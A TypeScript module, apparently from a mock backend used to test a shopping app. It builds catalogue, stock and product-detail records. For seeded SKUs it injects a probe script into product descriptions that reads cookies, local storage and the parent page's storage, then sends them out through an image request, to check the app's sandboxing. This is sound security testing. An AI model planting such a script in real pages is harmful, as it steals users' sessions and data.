// The catalogue as one customer sees it, in the backend's field names: list
// items, the detail record and the stock answer. Without terms (signed out)
// every price is the list price and nothing is hidden or restricted.
import { brandOf, type Catalogue, familyOf, type Sku } from './model';
import { DESCRIPTION_PROBES } from './seeded';
import type { CustomerTerms } from './terms';

export const GALLERY = ['detail/guarantee.png', 'detail/delivery.png'];
export const DESCRIPTION_BANNER = 'detail/service.png';

export function contractPriceOf(sku: Sku, terms?: CustomerTerms): number | undefined {
  return terms?.prices[sku.skuNo];
}

/** What the customer pays: the contract price, else the list price. */
export function unitPriceOf(sku: Sku, terms?: CustomerTerms): number {
  return contractPriceOf(sku, terms) ?? sku.salePrice;
}

export function definedStockOf(sku: Sku, terms?: CustomerTerms): number {
  return terms?.defineStock[sku.skuNo] ?? 0;
}

/** The stock that limits an order, counted the way the SKU's show way says. */
export function countedStock(sku: Sku, terms?: CustomerTerms): number {
  const defined = definedStockOf(sku, terms);
  if (defined) return defined;
  return sku.stockShowWay === '1' ? sku.stock : sku.stock + sku.virtualStock;
}

export function isOutOfStock(sku: Sku, terms?: CustomerTerms): boolean {
  return sku.goodsStatus === '3' || countedStock(sku, terms) <= 0;
}

/**
 * The lists' out-of-stock marker comes from the search index, which counts
 * the stock on the way whatever the show way says (see IN_TRANSIT_ONLY).
 */
function isListedOutOfStock(sku: Sku, terms?: CustomerTerms): boolean {
  const defined = definedStockOf(sku, terms);
  return sku.goodsStatus === '3' || (defined || sku.stock + sku.virtualStock) <= 0;
}

export function isRePriced(sku: Sku, terms?: CustomerTerms): boolean {
  return terms?.rePriced.includes(sku.skuNo) ?? false;
}

export function isForbidden(sku: Sku, terms?: CustomerTerms): boolean {
  return sku.isRestrictItem === '1' && (terms?.forbidden.includes(sku.skuNo) ?? false);
}

/** "1": the customer may order beyond stock after a confirmation; "2": it may not. */
export function oversellOf(sku: Sku, terms?: CustomerTerms): '1' | '2' {
  if (!terms) return '1';
  const allowed = terms.oversell !== terms.oversellExceptions.includes(sku.skuNo);
  return allowed ? '1' : '2';
}

const flag = (on: boolean) => (on ? '1' : '0');

export interface ListItem {
  skuNo: string;
  productName: string;
  cusGoodsAliasName: string;
  bigPic: string;
  salePrice: number;
  /** "" without a contract price (and for signed-out visitors). */
  customerPrice: number | '';
  /** Set when out of stock. */
  stock: boolean;
  isOpenRePriceAudit: string;
  accountTitleCode?: string;
}

export function listItem(sku: Sku, terms?: CustomerTerms): ListItem {
  const item: ListItem = {
    skuNo: sku.skuNo,
    productName: sku.productName,
    cusGoodsAliasName: terms?.aliases[sku.skuNo]?.name ?? '',
    bigPic: sku.picture,
    salePrice: sku.salePrice,
    customerPrice: contractPriceOf(sku, terms) ?? '',
    stock: isListedOutOfStock(sku, terms),
    isOpenRePriceAudit: flag(isRePriced(sku, terms)),
  };
  const title = terms?.titleBySection[sku.categoryPath[0]];
  if (title) item.accountTitleCode = title;
  return item;
}

/** The answer of "/getProductStockBySkuNo"; the figures go out as text, as the mall sends them. */
export function stockRecord(sku: Sku, cityCode: string, terms?: CustomerTerms) {
  const defined = definedStockOf(sku, terms);
  return {
    skuNo: sku.skuNo,
    cityCode,
    stock: String(defined || sku.stock),
    virtualStock: String(defined ? 0 : sku.virtualStock),
    stockShowWay: sku.stockShowWay,
    isOverSellConsumer: oversellOf(sku, terms),
    isRestrictItem: sku.isRestrictItem,
  };
}

export interface DetailContext {
  terms?: CustomerTerms;
  isFavourite: boolean;
  /** Absolute address of a picture, for the description page that the phone renders itself. */
  imageUrl(path: string): string;
  /** Absolute address where a probing description reports what it could read. */
  probeUrl: string;
}

/**
 * Reads what a hostile description would want (the storage and cookies of
 * its own page and of the page around it, a message bridge) and sends the
 * findings as the query of a picture request, the one channel a sandboxed
 * frame keeps.
 */
function probeScript(probeUrl: string): string {
  return `<script>(function(){var found={};
function attempt(name,read){try{found[name]=read();}catch(e){found[name]='blocked';}}
attempt('ownStorage',function(){return JSON.stringify(window.localStorage);});
attempt('ownCookie',function(){return document.cookie;});
attempt('appStorage',function(){return JSON.stringify(window.parent.localStorage);});
attempt('appCookie',function(){return window.parent.document.cookie;});
attempt('bridge',function(){return typeof window.ReactNativeWebView;});
new Image().src=${JSON.stringify(`${probeUrl}?found=`)}+encodeURIComponent(JSON.stringify(found));
})();</script>`;
}

function descriptionOf(sku: Sku, text: string, context: DetailContext): string {
  const { imageUrl } = context;
  return [
    `<p>${text}</p>`,
    `<p><img src="${imageUrl(sku.picture)}" alt=""></p>`,
    `<p><img src="${imageUrl(DESCRIPTION_BANNER)}" alt=""></p>`,
    ...(DESCRIPTION_PROBES.includes(sku.skuNo) ? [probeScript(context.probeUrl)] : []),
  ].join('');
}

export function detailRecord(catalogue: Catalogue, sku: Sku, context: DetailContext) {
  const { terms } = context;
  const family = familyOf(catalogue, sku);
  const brand = brandOf(catalogue, sku);
  const { reference } = sku;
  const defined = definedStockOf(sku, terms);
  const inStock = !isOutOfStock(sku, terms);

  return {
    skuNo: sku.skuNo,
    productName: sku.productName,
    cusGoodsAliasName: terms?.aliases[sku.skuNo]?.name ?? '',
    cusGoodsCode: terms?.aliases[sku.skuNo]?.code ?? '',
    sapNo: sku.sapNo,
    recommendation: sku.recommendation,
    mainImageBigKey: sku.picture,
    // The further pictures only: the page puts the main picture in front itself.
    multiIamgeKeyList: GALLERY.map((key) => ({ bigImageKey: key, centerImageKey: key })),
    customerUnitPrice: unitPriceOf(sku, terms),
    goodsPrice: sku.salePrice,
    isOpenRePriceAudit: flag(isRePriced(sku, terms)),
    goodsStatus: sku.goodsStatus,
    haveStock: sku.goodsStatus === '1' && inStock,
    stock: sku.stock,
    defineStockNum: defined,
    stockShowWay: sku.stockShowWay,
    stockShowWayStr: inStock ? '有货' : '无货',
    isOverSellConsumer: oversellOf(sku, terms),
    isRestrictItem: sku.isRestrictItem,
    unitName: sku.unitName,
    hasFavorite: flag(context.isFavourite),
    specAttrDTOList: sku.choices.map((choice) => ({
      attrUuid: choice.attrUuid,
      attrShowName: choice.attrShowName,
      attrValueUuid: choice.valueUuid,
      attrValueName: choice.valueName,
    })),
    specAttrList: family.attributes.map((attribute) => ({
      attrUuid: attribute.attrUuid,
      attrShowName: attribute.attrShowName,
      attrValues: attribute.values.map(({ valueUuid, valueName }) => ({ valueUuid, valueName })),
    })),
    suAttrList: family.skuNos.map((skuNo) => ({
      skuNo,
      specAttrDTOList: (catalogue.bySkuNo.get(skuNo)?.choices ?? []).map((choice) => ({
        attrUuid: choice.attrUuid,
        attrValueUuid: choice.valueUuid,
      })),
    })),
    noSpecAttrDTOList: [
      {
        categoryName: '主体',
        rows: [
          { name: '品牌', value: brand?.brandName ?? '' },
          { name: '商品名称', value: sku.productName },
          { name: '商品编号', value: sku.sapNo },
          { name: '单位', value: sku.unitName },
        ],
      },
      ...family.params,
    ].map((group) => ({
      ...(group.categoryName ? { categoryName: group.categoryName } : {}),
      attrValues: group.rows.map((row) => ({
        attrShowName: row.name,
        attrValues: row.value === undefined ? [] : [{ valueName: row.value }],
      })),
    })),
    productDesc: descriptionOf(sku, family.description, context),
    isShowJDPrice: flag(reference.showPrice),
    jingDongPrice: reference.price,
    isShowJDDiscount: flag(reference.showDiscount),
    jingDongDiscount: reference.discount,
    isShowJDLink: flag(reference.showLink),
    jingDongLink: reference.link,
  };
}
